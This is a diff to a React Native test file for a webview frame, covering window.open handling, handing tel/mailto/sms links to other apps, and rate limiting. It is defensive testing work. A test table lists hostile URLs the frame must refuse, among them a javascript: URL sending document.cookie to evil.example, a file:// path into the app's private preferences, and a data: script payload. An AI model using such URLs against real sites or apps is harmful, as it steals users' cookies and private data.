@@ -2,9 +2,11 @@
 // own react-native-webview JavaScript sits between the frame and the native
 // view's stand-in.
 import { act, fireEvent, render, screen } from '@testing-library/react-native';
-import { BackHandler, Linking, Platform, StyleSheet } from 'react-native';
+import { BackHandler, Platform, StyleSheet } from 'react-native';
 
+import { HAND_OVER_INTERVAL_MS } from './appLinks';
 import { lockDecisions, nativeEvent, nativeWebViews, type NativeWebView } from './native.fake';
+import { openedUrls } from './nativeLinking.fake';
 import { siteSandbox } from './siteSandbox';
 import { WebViewState, type WebViewSettings } from './types';
 import { WebViewClients } from './webViewClient';
@@ -20,6 +22,17 @@ const settings: WebViewSettings = {
   debuggingEnabled: false,
   ignoreTlsErrors: false,
 };
+
+// React Native's own Linking runs, over a stand-in of the phone's side.
+jest.unmock('react-native/Libraries/Linking/Linking');
+jest.mock(
+  'react-native/Libraries/Linking/NativeIntentAndroid',
+  () => jest.requireActual('./nativeLinking.fake').nativeLinkingModule,
+);
+jest.mock(
+  'react-native/Libraries/Linking/NativeLinkingManager',
+  () => jest.requireActual('./nativeLinking.fake').nativeLinkingModule,
+);
 
 const layout = { nativeEvent: { layout: { x: 0, y: 0, width: 400, height: 700 } } };
 const onAndroid = Platform.OS === 'android';
@@ -43,6 +56,20 @@ const webView = () => screen.getByTestId('native-web-view');
 const fire = (name: string, payload: object) => fireEvent(webView(), name, nativeEvent(payload));
 const opacity = () => StyleSheet.flatten(webView().props.style).opacity;
 const nextTurn = () => act(() => new Promise((resolve) => setTimeout(resolve, 0)));
+
+/**
+ * The page's window.open(url), as each platform's native view reports it:
+ * Android to the frame's window handler, iOS, which has none, as a
+ * navigation for the frame to decide.
+ */
+function openWindow(url: string, lockIdentifier = 1) {
+  if (onAndroid) fire('openWindow', { targetUrl: url });
+  else fire('shouldStartLoadWithRequest', { url, lockIdentifier, navigationType: 'other' });
+}
+
+beforeEach(() => {
+  openedUrls.length = 0;
+});
 
 /** A load the way the native view reports it: start, then finish, in separate turns. */
 async function load(url: string) {
@@ -126,32 +153,43 @@ describe('web view frame', () => {
     expect(events).toEqual(['startLoad', 'abortLoad', 'startLoad', 'finishLoad']);
   });
 
-  it('keeps several windows on and loads a new window in the same view', async () => {
+  it("keeps several windows on and loads a new window in the same view, on iOS the library's own way", async () => {
     openFrame();
     await load(settings.url);
-    if (onAndroid) expect(webView().props.setSupportMultipleWindows).toBe(true);
-    expect(webView().props.hasOnOpenWindowEvent).toBe(true);
-
     const native = nativeWebViews()[0] as NativeWebView;
-    fire('openWindow', { targetUrl: 'https://www.example.edu/timetable?week="2"' });
-    expect(native.commands).toEqual([
-      [
-        'injectJavaScript',
-        'window.location.assign("https://www.example.edu/timetable?week=\\"2\\"");true;',
-      ],
-    ]);
+    const timetable = 'https://www.example.edu/timetable?week="2"';
+    if (onAndroid) {
+      // Android's new window hands over only its address, which the view then loads.
+      expect(webView().props.setSupportMultipleWindows).toBe(true);
+      expect(webView().props.hasOnOpenWindowEvent).toBe(true);
+      openWindow(timetable);
+      expect(native.commands).toEqual([
+        [
+          'injectJavaScript',
+          'window.location.assign("https://www.example.edu/timetable?week=\\"2\\"");true;',
+        ],
+      ]);
+    } else {
+      // Without a window handler iOS's view loads the window's own request in
+      // place, so a form posted to a new window keeps its body.
+      expect(webView().props.hasOnOpenWindowEvent).toBe(false);
+      expect(webView().props.onOpenWindow).toBeUndefined();
+      openWindow(timetable, 11);
+      expect(lockDecisions.at(-1)).toEqual({ shouldStart: true, lockIdentifier: 11 });
+      expect(native.commands).toEqual([]);
+    }
     expect(nativeWebViews()).toEqual([native]);
   });
 
   it('hands a new window of another scheme to the app for that scheme, never to the page', async () => {
     openFrame();
     const native = nativeWebViews()[0] as NativeWebView;
-    const openURL = jest.mocked(Linking.openURL);
-    openURL.mockClear();
-    fire('openWindow', { targetUrl: 'mailto:office@example.edu' });
+    openWindow('mailto:office@example.edu', 12);
     await act(async () => {});
-    expect(openURL).toHaveBeenCalledWith('mailto:office@example.edu');
+    expect(openedUrls).toEqual(['mailto:office@example.edu']);
     expect(native.commands).toEqual([]);
+    if (!onAndroid)
+      expect(lockDecisions.at(-1)).toEqual({ shouldStart: false, lockIdentifier: 12 });
   });
 
   it('puts a fresh hidden web view in place of one whose content process ended', async () => {
@@ -289,12 +327,81 @@ describe('web view settings, as they reach the native view', () => {
 
   it('hands an address outside http(s) to the app for its scheme, not to the page', async () => {
     openFrame();
-    const openURL = jest.mocked(Linking.openURL);
-    openURL.mockClear();
     fire('shouldStartLoadWithRequest', { url: 'tel:+15550100', lockIdentifier: 9 });
     await act(async () => {});
     expect(lockDecisions.at(-1)).toEqual({ shouldStart: false, lockIdentifier: 9 });
-    expect(openURL).toHaveBeenCalledWith('tel:+15550100');
+    expect(openedUrls).toEqual(['tel:+15550100']);
+  });
+});
+
+describe('links from the site to other apps', () => {
+  it.each([
+    ['a phone number', 'tel:+15550100', true],
+    ['an address to write to', 'mailto:office@example.edu?subject=Timetable', true],
+    ['a text message', 'sms:+15550100', true],
+    ['a place', 'geo:51.5,-0.12', true],
+    ['a script', 'javascript:fetch("https://evil.example/"+document.cookie)', false],
+    ['a file of the phone', 'file:///data/data/org.institute.liveclass/shared_prefs/a.xml', false],
+    ['inline data', 'data:text/html,<script>alert(1)</script>', false],
+    ['a blob of the page', 'blob:https://www.example.edu/5f0c', false],
+    ['a content provider', 'content://com.android.contacts/contacts', false],
+    ['a page of the browser', 'about:settings', false],
+    ['a scheme in capitals', 'JavaScript:alert(1)', false],
+  ])('%s (%s): handed to its app: %s; never loaded in the view', async (_, url, handed) => {
+    const { events } = openFrame();
+    fire('shouldStartLoadWithRequest', { url, lockIdentifier: 21 });
+    openWindow(url, 22);
+    await act(async () => {});
+    expect(lockDecisions.slice(onAndroid ? -1 : -2)).toEqual(
+      onAndroid
+        ? [{ shouldStart: false, lockIdentifier: 21 }]
+        : [
+            { shouldStart: false, lockIdentifier: 21 },
+            { shouldStart: false, lockIdentifier: 22 },
+          ],
+    );
+    // Two asks inside one second: at most the first is handed over.
+    expect(openedUrls).toEqual(handed ? [url] : []);
+    expect((nativeWebViews()[0] as NativeWebView).commands).toEqual([]);
+    expect(events[0]).toBe('shouldStart');
+  });
+
+  it('loads the empty page that frames start with in the view, and hands it to no app', async () => {
+    openFrame();
+    fire('shouldStartLoadWithRequest', { url: 'about:blank', lockIdentifier: 23 });
+    await act(async () => {});
+    expect(lockDecisions.at(-1)).toEqual({ shouldStart: true, lockIdentifier: 23 });
+    expect(openedUrls).toEqual([]);
+  });
+
+  it('does nothing for the address of an app the phone lacks', async () => {
+    openFrame();
+    fire('shouldStartLoadWithRequest', {
+      url: 'zoommtg://zoom.us/join?confno=1',
+      lockIdentifier: 24,
+    });
+    await act(async () => {});
+    expect(lockDecisions.at(-1)).toEqual({ shouldStart: false, lockIdentifier: 24 });
+    expect(openedUrls).toEqual([]);
+  });
+
+  it('hands over one of 100 window.open("tel:…") calls in a second, and the next a second later', async () => {
+    let now = 5_000;
+    const clock = jest.spyOn(performance, 'now').mockImplementation(() => now);
+    openFrame();
+    for (let call = 0; call < 100; call++) {
+      now = 5_000 + call * 9.99;
+      openWindow(`tel:+1555010${call}`, 100 + call);
+    }
+    await act(async () => {});
+    expect(openedUrls).toEqual(['tel:+15550100']);
+
+    now = 5_000 + HAND_OVER_INTERVAL_MS;
+    openWindow('tel:+15550199', 200);
+    await act(async () => {});
+    expect(openedUrls).toEqual(['tel:+15550100', 'tel:+15550199']);
+    expect((nativeWebViews()[0] as NativeWebView).commands).toEqual([]);
+    clock.mockRestore();
   });
 });
 
